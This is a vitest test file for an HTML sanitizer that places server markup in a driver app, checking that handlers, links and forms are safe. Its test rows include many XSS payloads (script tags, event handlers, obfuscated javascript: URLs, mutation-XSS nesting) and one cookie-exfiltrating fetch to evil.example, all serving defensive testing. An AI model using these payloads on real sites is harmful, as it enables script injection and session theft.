// @vitest-environment jsdom
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { fire, recordingContext, tap } from "./context.test-kit";
import { appendFragment, placeFragment } from "./place";

// Inline code in jsdom runs against the document's own global, not the test's: the canary sits on
// the document, which both see.
const win = () => document as unknown as { canary?: unknown };
/**
 * Replaced before each test with a fresh element. `place.ts` remembers its containers by element,
 * so each test's first placement counts as a first one and attaches the tap listener anew.
 */
let container: HTMLElement;

beforeEach(() => {
  // The document outlives each test, so a canary left by one test would fail the next test's check
  // that it is undefined.
  delete win().canary;
  document.body.innerHTML = `<div id="page"><div id="ridedtart"></div></div>`;
  container = document.body.querySelector("#ridedtart") as HTMLElement;
});

/** Everything a driver, the browser or a loaded picture might do to placed markup. */
function provoke(root: Element): void {
  // The descendants are listed before the first event fires, so elements added while the loop runs
  // are not visited. The root itself is not among them.
  for (const el of [...root.querySelectorAll("*")]) {
    // Each element gets all seven events, whether or not they suit it. This way a surviving inline
    // handler for one of them fires wherever it sits.
    for (const type of ["click", "mouseover", "focus", "load", "error", "submit", "keyup"]) fire(el, type);
  }
}

/**
 * Holds no quotes, spaces or angle brackets, so the same text fits a quoted attribute, an unquoted
 * one, a `javascript:` address and a script body without ending any of them early.
 */
const CANARY = "document.canary=1";

describe("placing hostile markup", () => {
  // The control for the table below. If jsdom did not run inline code at all, an undefined canary
  // would prove nothing there, so both ways of running code are first shown to work on unsanitized
  // markup.
  it("runs inline code in this environment when markup is not made safe", () => {
    container.innerHTML = `<div onclick="${CANARY}">tap</div>`;
    provoke(container);
    expect(win().canary).toBe(1);
    // Cleared between the two halves, so that the second check can pass only through the script
    // element.
    delete win().canary;
    // A script that arrives through `innerHTML` does not execute by the HTML standard, so this one
    // is created and appended to show that script elements do run here.
    const script = document.createElement("script");
    script.textContent = CANARY;
    container.append(script);
    expect(win().canary).toBe(1);
  });

  // Each row hides the canary in a different place: script elements, event attributes, addresses,
  // embedded documents, and nesting that parses differently from how it reads. In
  // `java&#x09;script:` the parser turns the escape into a tab, which a browser drops from an
  // address, so the scheme is `javascript:` after all. The row that starts with
  // `ridedt_click('57')` puts an offered call in front of foreign code.
  it.each([
    `<script>${CANARY}</script><p>trip</p>`,
    `<p>trip</p><script src="data:text/javascript,${CANARY}"></script>`,
    `<img src="x" onerror="${CANARY}">`,
    `<svg onload="${CANARY}"><circle r="1"></circle></svg>`,
    `<svg><a xlink:href="javascript:${CANARY}"><text>go</text></a></svg>`,
    `<svg><script>${CANARY}</script></svg>`,
    `<a href="javascript:${CANARY}">go</a>`,
    `<a href="JaVaScRiPt:${CANARY}">go</a>`,
    `<a href=" java&#x09;script:${CANARY}">go</a>`,
    `<a href="data:text/html,<script>${CANARY}</script>">go</a>`,
    `<iframe src="javascript:${CANARY}"></iframe>`,
    `<iframe srcdoc="<script>${CANARY}</script>"></iframe>`,
    `<frameset><frame src="javascript:${CANARY}"></frameset>`,
    `<object data="javascript:${CANARY}"></object>`,
    `<embed src="javascript:${CANARY}">`,
    `<form action="javascript:${CANARY}"><button>go</button></form>`,
    `<form><button formaction="javascript:${CANARY}">go</button></form>`,
    `<input autofocus onfocus="${CANARY}">`,
    `<body onload="${CANARY}"><p>trip</p></body>`,
    `<div onclick="${CANARY}">tap</div>`,
    `<div onclick="ridedt_click('57');${CANARY}">tap</div>`,
    `<base href="javascript:${CANARY}//"><a href="x">go</a>`,
    `<meta http-equiv="refresh" content="0;url=javascript:${CANARY}">`,
    `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}">`,
    `<noscript><p title="</noscript><img src=x onerror=${CANARY}>">`,
    `<template><img src=x onerror="${CANARY}"></template>`,
  ])("%s runs nothing and leaves nothing that could", (markup) => {
    const { ctx, calls } = recordingContext();
    placeFragment(container, markup, ctx);
    provoke(container);
    expect(win().canary).toBeUndefined();
    // Placing and provoking must not reach the context either: no operation, page opening or
    // hand-off may come out of these rows.
    expect(calls).toEqual([]);
    // A script or an embedded document could still run later, a `base` would redirect relative
    // addresses and a `meta` refresh would navigate, so the elements must be gone and not merely
    // quiet during the test.
    expect(container.querySelector("script, iframe, frame, frameset, object, embed, base, meta")).toBeNull();
    for (const el of container.querySelectorAll("*")) {
      for (const { name, value } of el.attributes) {
        expect(name).not.toMatch(/^on/i);
        // Whitespace is removed before the match because a browser ignores tabs and line breaks
        // inside a scheme. Just `data:text` is refused here, since `data:` pictures are allowed to
        // stay.
        expect(value.replace(/\s/g, "")).not.toMatch(/^(javascript|data:text)/i);
      }
    }
  });

  // The form keeps its `action`, as the ordinary markup below shows, so it is the cancelled submit
  // event that stops the browser from navigating to `upload.php`.
  it("keeps a form from ever submitting natively", () => {
    const { ctx } = recordingContext();
    placeFragment(
      container,
      `<form id="fileUploadForm" action="upload.php"><button id="btnSubmit">Go</button></form>`,
      ctx,
    );
    const form = container.querySelector("form") as HTMLFormElement;
    expect(fire(form, "submit").defaultPrevented).toBe(true);
  });
});

describe("placing ordinary markup", () => {
  // These rows guard against cleaning too much: fields with values, inline styles, a data picture,
  // tables, SVG, escaped text and the empty string must all survive unchanged.
  it.each([
    `<form id="fileUploadForm" action="upload.php" method="post"><input name="username" value="98"><input type="file" name="your_picture"><button id="btnSubmit" class="btn">Go</button></form>`,
    `<div id="ridedtart2" class="txtmd big" style="color: red; width: 50%">fare <input class="txtmd" value="12.5"><input id="sum1" value="0.00"></div>`,
    `<img id="myImage" src="data:image/png;base64,iVBORw0KGgo=" alt="">`,
    `<ul><li data-id="57"><a href="ridedetail.html">Trip 57</a></li></ul><a href="tel:9876543210">Call</a>`,
    `<table><tbody><tr><td>INR</td><td>150</td></tr></tbody></table>`,
    `<svg viewBox="0 0 10 10"><circle cx="5" cy="5" r="4"></circle></svg>`,
    "trip 57 &amp; more",
    "",
  ])("keeps %s as the server wrote it", (markup) => {
    const { ctx } = recordingContext();
    // The expected text goes through a template, so both sides carry the parser's own
    // normalisation and a difference can come just from the sanitizer. The scope attribute that
    // placing sets on the container does not show, because `innerHTML` leaves out the element's
    // own attributes.
    const template = document.createElement("template");
    template.innerHTML = markup;
    placeFragment(container, markup, ctx);
    expect(container.innerHTML).toBe(template.innerHTML);
  });

  it("replaces the whole content on place and adds to it on append", () => {
    const { ctx } = recordingContext();
    // Gives the next placement something to replace; without it, a placement that merely appended
    // would pass as well.
    placeFragment(container, "<li>placeholder</li>", ctx);
    placeFragment(container, "<li>1</li><li>2</li>", ctx);
    appendFragment(container, "<li>3</li>", ctx);
    // Markup of blanks alone is not treated as empty: its three spaces arrive as text, which is
    // why the expected string ends with them.
    appendFragment(container, "   ", ctx);
    expect(container.innerHTML).toBe("<li>1</li><li>2</li><li>3</li>   ");
  });
});

describe("handlers of placed markup", () => {
  it("calls the offered operation with the handler's literals and the element", () => {
    const { ctx, calls } = recordingContext();
    placeFragment(container, `<li id="trip" onclick="ridedt_click('57')">Trip 57</li>`, ctx);
    const li = container.querySelector("#trip") as HTMLElement;
    // The inline attribute is gone, so the call recorded below can come only from the listener
    // that `bindHandler` attached.
    expect(li.hasAttribute("onclick")).toBe(false);
    // `tap` stands for the driver's own click. A click from `fire` would be ignored, because the
    // bound listener returns early when the event is not trusted.
    tap(li);
    // A recorded operation holds its name, its arguments and its source element. The quoted `'57'`
    // stays a string.
    expect(calls).toEqual([["ridedt_click", ["57"], li]]);
  });

  // `bindHandler` sets the marker after its refusals, so an element whose handler was dropped gets
  // neither the marker nor a listener. The styles give hit areas by this marker.
  it("marks the elements it made controls, and only those", () => {
    const { ctx } = recordingContext();
    placeFragment(
      container,
      `<span id="kept" onclick="ridedonet()">DETAILS</span><span id="dropped" onclick="alert(1)">x</span>`,
      ctx,
    );
    expect(container.querySelector("#kept")?.getAttribute("data-handler")).toBe("click");
    expect(container.querySelector("#dropped")?.hasAttribute("data-handler")).toBe(false);
  });

  // Here `prevented` true means the page is not opened. A literal `return false` cancels by
  // itself, while `return ridedonet()` passes on what the operation gave. Just the value `false`
  // cancels: with no return statement the result is undefined and the link is followed.
  it.each([
    { handler: "ridedt_click('57')", result: undefined, prevented: false },
    { handler: "ridedt_click('57'); return false", result: undefined, prevented: true },
    { handler: "ridedt_click('57'); return true;", result: undefined, prevented: false },
    { handler: "return ridedonet()", result: false, prevented: true },
    { handler: "return ridedonet()", result: true, prevented: false },
  ])(
    "on a page link, $handler (operation gives $result) leaves the link followed: $prevented",
    ({ handler, result, prevented }) => {
      // The argument sets what the recorded `ridedonet` returns, which matters to the two rows
      // that return its result.
      const { ctx, calls } = recordingContext({ ridedonet: result });
      placeFragment(container, `<a href="ridedetail.html" onclick="${handler}">Trip</a>`, ctx);
      const anchor = container.querySelector("a") as HTMLElement;
      tap(anchor);
      const opened = calls.filter(([kind]) => kind === "openPage");
      // The anchor's own listener runs before the container's, since the click bubbles upwards, so
      // the operation is the first record and any page opening comes after it. That order lets the
      // handler cancel the link.
      expect(calls[0]?.[2]).toBe(anchor);
      expect(opened).toEqual(prevented ? [] : [["openPage", "ridedetail", anchor]]);
    },
  );

  it("runs the calls of a tap's handler in their order", () => {
    const { ctx, calls } = recordingContext();
    // Mixes a call without arguments, a number and a string, so the records show the order of the
    // calls and also that the literal `1` arrives as a number.
    placeFragment(container, `<button onclick="pick(); ridedt_click(1, 'b')">GO</button>`, ctx);
    const button = container.querySelector("button") as HTMLElement;
    tap(button);
    expect(calls).toEqual([
      ["pick", [], button],
      ["ridedt_click", [1, "b"], button],
    ]);
  });

  // Each handler here names an offered operation with plain literals, so it is refused for its
  // attribute alone. Events such as a failed picture or a finished animation happen without the
  // driver, and would otherwise let markup start an operation on arrival.
  it.each([
    { attribute: "onerror", markup: `<img src="data:," onerror="ridedt_click('X')">`, event: "error" },
    { attribute: "onload", markup: `<style onload="ridedonet()"></style>`, event: "load" },
    { attribute: "onanimationend", markup: `<p onanimationend="ridedonet()">x</p>`, event: "animationend" },
    { attribute: "ontoggle", markup: `<details open ontoggle="ridedonet()"></details>`, event: "toggle" },
    { attribute: "onerror", markup: `<video onerror="cameraTakePicture()"></video>`, event: "error" },
    { attribute: "onkeyup", markup: `<input onkeyup="pick()">`, event: "keyup" },
    { attribute: "onsubmit", markup: `<form onsubmit="pick(); return false"></form>`, event: "submit" },
    {
      attribute: "onmouseover",
      markup: `<a href="#" onmouseover="ridedt_click('X')">x</a>`,
      event: "mouseover",
    },
  ])("binds no operation to $attribute, which no tap causes, and says so", ({ attribute, markup, event }) => {
    const { ctx, calls, warnings } = recordingContext();
    placeFragment(container, markup, ctx);
    const element = container.firstElementChild as Element;
    fire(element, event);
    // A tap follows the attribute's own event to show that the refused handler was not quietly
    // rebound to clicks.
    tap(element);
    // Page openings are left out because following a link is the container's work and says nothing
    // about whether an operation was bound.
    expect(calls.filter(([kind]) => kind !== "openPage")).toEqual([]);
    expect(element.hasAttribute("data-handler")).toBe(false);
    expect(warnings).toEqual([expect.stringContaining(`${attribute}=`)]);
    // The reason is cut to 60 characters in the log; this one has 28 and so appears whole.
    expect(warnings[0]).toContain("only a tap runs an operation");
  });

  it("runs no operation on a click that the page made up rather than the driver's tap", () => {
    const { ctx, calls } = recordingContext();
    placeFragment(container, `<button onclick="ridedt_click('X')">CANCEL</button>`, ctx);
    const button = container.querySelector("button") as HTMLElement;
    // Both clicks are made by script, one dispatched and one through `click()`, so both have
    // `isTrusted` false and the listener ignores them.
    fire(button, "click");
    button.click();
    expect(calls).toEqual([]);
    // Shows that the handler was bound all along, so the empty record above is due to the kind of
    // click and not to a dropped handler.
    tap(button);
    expect(calls).toEqual([["ridedt_click", ["X"], button]]);
  });

  // `toString` and `hasOwnProperty` exist on any plain object by inheritance; they are refused
  // because the lookup uses `Object.hasOwn` on the offered operations. A handler is accepted or
  // refused as a whole, so in `ridedt_click('a');alert(1)` the offered first call is not bound
  // either.
  it.each([
    { name: "a foreign call", handler: "alert(1)" },
    { name: "a variable argument", handler: "ridedt_click(x)" },
    { name: "an expression", handler: "ridedt_click('1'+'2')" },
    { name: "an offered call then a foreign one", handler: "ridedt_click('a');alert(1)" },
    { name: "an inherited method", handler: "toString()" },
    { name: "another inherited method", handler: "hasOwnProperty('pick')" },
    { name: "an unknown operation", handler: "nosuchop('1')" },
    { name: "a very long unknown name", handler: `${"x".repeat(500)}()` },
  ])("drops $name with a warning and binds nothing", ({ handler }) => {
    const { ctx, calls, warnings } = recordingContext();
    placeFragment(container, `<div onclick="${handler}">tap</div>`, ctx);
    fire(container.querySelector("div") as Element, "click");
    expect(calls).toEqual([]);
    expect(warnings).toHaveLength(1);
    expect(warnings[0]).toContain("onclick");
    // The handler's text and the reason are shortened separately, so even the name of 500
    // characters, which could turn up in both, keeps the line under 160.
    expect(warnings[0]?.length).toBeLessThan(160);
  });

  it("logs only a short excerpt of a long handler", () => {
    const { ctx, warnings } = recordingContext();
    // The repeated part alone is 1400 characters, far beyond what one log line should carry.
    const long = `fetch('https://evil.example/' + document.cookie); ${"x = 1; ".repeat(200)}`;
    placeFragment(container, `<div onclick="${long}">tap</div>`, ctx);
    expect(warnings).toHaveLength(1);
    expect(warnings[0]?.length).toBeLessThan(160);
    // The excerpt keeps the beginning of the handler, enough to tell which one was dropped.
    expect(warnings[0]).toContain("fetch('https://evil");
  });
});

describe("links of placed markup", () => {
  // A page name may come bare, with `.html`, after `./` or `#`, or with a query that is dropped.
  // `tel:` addresses are decoded, so `+91%2098765` dials `+91 98765`, while `sms:` and web
  // addresses are passed on as written. An unknown name after `#`, as in `#tab1`, stays silent,
  // whereas `nosuchpage.html` is logged.
  it.each([
    { href: "ridedetail", calls: [["openPage", "ridedetail"]] },
    { href: "ridedetail.html", calls: [["openPage", "ridedetail"]] },
    { href: "./startride.html", calls: [["openPage", "startride"]] },
    { href: "#ridedetailc", calls: [["openPage", "ridedetailc"]] },
    { href: "yourride.html?x=1", calls: [["openPage", "yourride"]] },
    { href: "tel:9876543210", calls: [["dial", "9876543210"]] },
    { href: "tel:+91%2098765", calls: [["dial", "+91 98765"]] },
    { href: "sms:9876543210?body=Pick%20Me", calls: [["sms", "sms:9876543210?body=Pick%20Me"]] },
    { href: "https://corvanta.example/terms", calls: [["browser", "https://corvanta.example/terms"]] },
    { href: "HTTP://corvanta.example/", calls: [["browser", "HTTP://corvanta.example/"]] },
    { href: "#", calls: [] },
    { href: "", calls: [] },
    { href: "#tab1", calls: [] },
    { href: "nosuchpage.html", calls: [], warns: true },
    { href: "constructor", calls: [], warns: true },
    { href: "driver/ridedetail.php", calls: [], warns: true },
    { href: "mailto:help@corvanta.example", calls: [], warns: true },
  ])("$href leads to $calls", ({ href, calls: expected, warns = false }) => {
    const { ctx, calls, warnings } = recordingContext();
    placeFragment(container, `<p><a href="${href}"><span>go</span></a></p>`, ctx);
    const anchor = container.querySelector("a") as HTMLElement;
    // The click lands on the inner span, so the container has to find the link along the event's
    // path. An untrusted click is enough here, since following links does not check `isTrusted`.
    const event = fire(anchor.querySelector("span") as Element, "click");
    // Holds for refused and empty addresses too: `onClick` cancels the browser's navigation before
    // it decides where the link leads.
    expect(event.defaultPrevented).toBe(true);
    // Cuts off the source element, which a page opening carries as its third item; the next check
    // covers it.
    expect(calls.map((call) => call.slice(0, 2))).toEqual(expected);
    for (const call of calls) if (call[0] === "openPage") expect(call[2]).toBe(anchor);
    expect(warnings.length > 0).toBe(warns);
  });

  // `yourride.html` would open as a page without the class. With it, the browser's navigation is
  // still cancelled, but nothing is opened or logged, so the framework can act on the click alone.
  it("leaves back links to the page framework", () => {
    const { ctx, calls, warnings } = recordingContext();
    placeFragment(
      container,
      `<a href="#" class="back">back</a><a href="yourride.html" class="back">list</a>`,
      ctx,
    );
    for (const anchor of container.querySelectorAll("a"))
      expect(fire(anchor, "click").defaultPrevented).toBe(true);
    expect([calls, warnings]).toEqual([[], []]);
  });

  it("follows a container's links once however often it is placed, with the latest context", () => {
    const first = recordingContext();
    const latest = recordingContext();
    // The spy goes on before the first placement, because that is when the container's single
    // listener is attached.
    const bind = vi.spyOn(container, "addEventListener");
    for (let i = 0; i < 5; i++) placeFragment(container, `<a href="ridedetail">go</a>`, first.ctx);
    appendFragment(container, "<p>more</p>", latest.ctx);
    expect(bind.mock.calls.map(([type]) => type)).toEqual(["click"]);
    fire(container.querySelector("a") as Element, "click");
    // The link itself was placed with the first context. The listener looks up the container's
    // context at the time of the click, and the later append had replaced it.
    expect(first.calls).toEqual([]);
    expect(latest.calls.map((call) => call.slice(0, 2))).toEqual([["openPage", "ridedetail"]]);
  });

  // Both containers listen, and the click passes the inner one first. It cancels the event, and
  // the outer one leaves a cancelled event alone; without that check the number would be dialled
  // twice.
  it("opens a link once when a placed fragment holds another placed container", () => {
    const { ctx, calls } = recordingContext();
    placeFragment(container, `<div id="inner"></div>`, ctx);
    placeFragment(container.querySelector("#inner") as HTMLElement, `<a href="tel:100">call</a>`, ctx);
    fire(container.querySelector("a") as Element, "click");
    expect(calls).toEqual([["dial", "100"]]);
  });
});

describe("names and ids of placed markup", () => {
  // Names a sanitizer guarding against clobbering would strip: each is a member of a form or the document.
  const NAMES = [
    "name",
    "title",
    "action",
    "method",
    "id",
    "length",
    "target",
    "elements",
    "submit",
    "reset",
  ];
  // A form holding these cannot be walked as a form; it must not be lost for it.
  const FORM_MEMBERS = ["attributes", "nodeName", "textContent", "removeChild", "childNodes", "tagName"];

  // A field's name is what the server receives on upload, so a renamed or stripped one would lose
  // data. Inside a form such a name also hides the form's own member, for example
  // `form.attributes`, which is why `place.ts` calls DOM methods through their prototypes.
  it("keeps every field's name and id as the server wrote them", () => {
    const { ctx } = recordingContext();
    const fields = [...NAMES, ...FORM_MEMBERS].map((n) => `<input id="${n}" name="${n}" value="${n}-1">`);
    const markup = `<form id="fileUploadForm" name="upload" action="upload.php">${fields.join("")}</form>`;
    placeFragment(container, markup, ctx);
    const template = document.createElement("template");
    template.innerHTML = markup;
    expect(container.innerHTML).toBe(template.innerHTML);
    const form = container.querySelector("form") as HTMLFormElement;
    // Beyond equal text, this shows that the 16 fields still belong to the form and would be sent
    // in their order.
    expect([...new FormData(form).keys()]).toEqual([...NAMES, ...FORM_MEMBERS]);
  });

  // The parser normally ignores a form inside a form. Here `</form>` stands inside `mtext`, where
  // it cannot close the outer form but makes the parser forget it, so the second `<form>` is
  // accepted as a nested one.
  it("keeps nested forms, each with its own attributes, and binds a form's handler to the form", () => {
    const { ctx, calls } = recordingContext();
    placeFragment(
      container,
      `<form id="outer" onclick="pick(); return false"><math><mtext></form><form id="inner" action="x"><input name="attributes"></form>`,
      ctx,
    );
    const outer = container.querySelector("#outer") as HTMLFormElement;
    expect(outer).toBeInstanceOf(HTMLFormElement);
    // Found by selector, because the field named `attributes` hides the inner form's own
    // `attributes` property.
    expect(outer.querySelector("form#inner[action='x'] input[name='attributes']")).not.toBeNull();
    expect(outer.hasAttribute("onclick")).toBe(false);
    expect(fire(outer, "submit").defaultPrevented).toBe(true);
    expect(tap(outer).defaultPrevented).toBe(true);
    // One record after both a submit and a tap: the submit was cancelled without running the
    // form's click handler.
    expect(calls).toEqual([["pick", [], outer]]);
  });

  // Browsers expose a named `img` or `form` as a property of the document, so `name="cookie"` on a
  // picture would hide `document.cookie`. A picture's id is exposed as well, but just while it has
  // a name, so `id="body"` costs the harmless name `photo`. Inputs and anchors are not exposed
  // this way and keep theirs.
  it.each([
    { markup: `<img name="cookie" src="a.png">`, kept: false },
    { markup: `<img id="body" name="photo" src="a.png">`, kept: false },
    { markup: `<form name="createElement"></form>`, kept: false },
    { markup: `<img name="photo" src="a.png">`, kept: true },
    { markup: `<form name="upload"></form>`, kept: true },
    { markup: `<input name="cookie"><a name="body">x</a>`, kept: true },
  ])(
    "drops a name only where it would stand in for a member of the document: $markup",
    ({ markup, kept }) => {
      const { ctx } = recordingContext();
      placeFragment(container, markup, ctx);
      const template = document.createElement("template");
      template.innerHTML = markup;
      expect(container.innerHTML === template.innerHTML).toBe(kept);
      // Counting the named elements ties the difference in the text to a lost name and not to some
      // other change.
      expect(
        container.querySelectorAll("[name]").length === template.content.querySelectorAll("[name]").length,
      ).toBe(kept);
    },
  );
});

describe("ways out of the app", () => {
  // An SVG link is not an HTML anchor and may carry its address in `xlink:href` or in plain
  // `href`; both have to lead to the same places as ordinary links.
  it.each([
    { link: `<a xlink:href="ridedetail.html"><text>go</text></a>`, calls: [["openPage", "ridedetail"]] },
    { link: `<a href="tel:100"><text>go</text></a>`, calls: [["dial", "100"]] },
    {
      link: `<a xlink:href="https://corvanta.example/"><text>go</text></a>`,
      calls: [["browser", "https://corvanta.example/"]],
    },
  ])("routes an SVG link as any other: $link", ({ link, calls: expected }) => {
    const { ctx, calls } = recordingContext();
    placeFragment(container, `<svg>${link}</svg>`, ctx);
    const event = fire(container.querySelector("text") as Element, "click");
    expect(event.defaultPrevented).toBe(true);
    expect(calls.map((call) => call.slice(0, 2))).toEqual(expected);
  });

  it("keeps every form of the document from submitting once markup has been placed", () => {
    const { ctx } = recordingContext();
    placeFragment(container, "<p>trip</p>", ctx);
    // Added outside the container and after the placement, so the submit can be stopped only by
    // something that covers the whole document, not by a listener put on each form.
    const elsewhere = document.body.appendChild(document.createElement("form"));
    expect(fire(elsewhere, "submit").defaultPrevented).toBe(true);
  });

  it("leaves a tap on the app's own links and controls to the app", () => {
    const { ctx } = recordingContext();
    placeFragment(container, `<input type="checkbox" id="box">`, ctx);
    // Lies outside the container, so its `tel:` address must be left to the app although a
    // placement has already set up the document's guard.
    const own = document.body.appendChild(document.createElement("a"));
    own.href = "tel:100";
    expect(fire(own, "click").defaultPrevented).toBe(false);
    // The checkbox is in placed markup but not within a link. `onClick` finds no anchor and
    // returns before cancelling, otherwise the box could not be ticked.
    expect(fire(container.querySelector("#box") as Element, "click").defaultPrevented).toBe(false);
  });
});

describe("a reply placed in steps", () => {
  afterEach(() => vi.restoreAllMocks());
  /** Every slice looks spent, so that each step of a long placement lets the event loop in. */
  const slowClock = () => {
    let now = 0;
    return vi.spyOn(performance, "now").mockImplementation(() => (now += 50));
  };
  const entries = (n: number, row: (i: number) => string) =>
    Array.from({ length: n }, (_, i) => row(i)).join("");
  /** A list far past what is placed at once, a bound control near its end. */
  const big = (name: string) =>
    `<ul class="${name}">${entries(1200, (i) => `<li>${name} ${i}</li>`)}<li><a id="${name}-go" href="#" onclick="ridedt_click('${name}')">go</a></li></ul><p id="${name}-end">END</p>`;
  const placing = (how: typeof placeFragment, markup: string, ctx = recordingContext().ctx) => {
    const heard: string[] = [];
    const done = new Promise<void>((resolve) =>
      how(container, markup, ctx, {
        onPlaced: () => {
          heard.push(`placed with ${container.querySelectorAll("li").length} entries`);
          resolve();
        },
        onStopped: () => {
          heard.push("stopped");
          resolve();
        },
      }),
    );
    return { heard, done };
  };

  it("stands whole and in order at the end, its controls bound, after-steps heard once", async () => {
    slowClock();
    const { ctx, calls } = recordingContext();
    container.innerHTML = "<p>waiting</p>";
    const first = placing(placeFragment, big("a"), ctx);
    // Nothing of it yet: the reply is still being read, and what showed before stays.
    expect(first.heard).toEqual([]);
    expect(container.innerHTML).toBe("<p>waiting</p>");
    const seen: number[] = [];
    const watch = new MutationObserver(() => seen.push(container.querySelectorAll("li").length));
    watch.observe(container, { childList: true, subtree: true });
    await first.done;
    watch.disconnect();
    expect(first.heard).toEqual(["placed with 1201 entries"]);
    expect(new Set(seen).size).toBeGreaterThan(3);
    expect([...container.querySelectorAll("li")].slice(0, 3).map((li) => li.textContent)).toEqual([
      "a 0",
      "a 1",
      "a 2",
    ]);
    expect(container.lastElementChild?.id).toBe("a-end");
    tap(container.querySelector("#a-go") as Element);
    expect(calls.map((call) => call.slice(0, 2))).toEqual([["ridedt_click", ["a"]]]);
  });

  it.each([
    { newer: "a small reply", markup: "<p id='b-end'>B</p>" },
    { newer: "another long reply", markup: big("b") },
  ])("gives way to $newer placed before it stood: nothing of it stays", async ({ markup }) => {
    slowClock();
    const first = placing(placeFragment, big("a"));
    await new Promise((resolve) => setTimeout(resolve, 5));
    const second = placing(placeFragment, markup);
    await Promise.all([first.done, second.done]);
    await new Promise((resolve) => setTimeout(resolve, 20));
    expect(first.heard).toEqual(["stopped"]);
    expect(second.heard).toHaveLength(1);
    expect(container.querySelector(".a, #a-end")).toBeNull();
    expect(container.lastElementChild?.id).toBe("b-end");
  });

  it("adds an append after the placement still in progress, and drops it with that placement", async () => {
    slowClock();
    const first = placing(placeFragment, big("a"));
    const more = placing(appendFragment, "<li>more</li>");
    await Promise.all([first.done, more.done]);
    expect(container.lastElementChild?.textContent).toBe("more");
    expect(more.heard).toEqual(["placed with 1202 entries"]);
    const again = placing(placeFragment, big("b"));
    const dropped = placing(appendFragment, "<li>dropped</li>");
    placeFragment(container, "<p>latest</p>", recordingContext().ctx);
    await Promise.all([again.done, dropped.done]);
    expect([again.heard, dropped.heard]).toEqual([["stopped"], ["stopped"]]);
    expect(container.innerHTML).toBe("<p>latest</p>");
  });

  it("stops when its container leaves the document", async () => {
    slowClock();
    const first = placing(placeFragment, big("a"));
    await new Promise((resolve) => setTimeout(resolve, 5));
    container.remove();
    await first.done;
    expect(first.heard).toEqual(["stopped"]);
    expect(container.querySelector("#a-end")).toBeNull();
  });

  it("logs and tells a placement that failed", async () => {
    const { ctx, warnings } = recordingContext();
    const windowless = document.implementation.createHTMLDocument("").createElement("div");
    const heard: string[] = [];
    await new Promise<void>((resolve) =>
      placeFragment(windowless, big("a"), ctx, {
        onPlaced: () => resolve(),
        onStopped: () => {
          heard.push("stopped");
          resolve();
        },
      }),
    );
    expect(heard).toEqual(["stopped"]);
    expect(warnings).toEqual([
      "Fragment not placed: Error: Fragments can only be placed in a document that has a window",
    ]);
  });
});
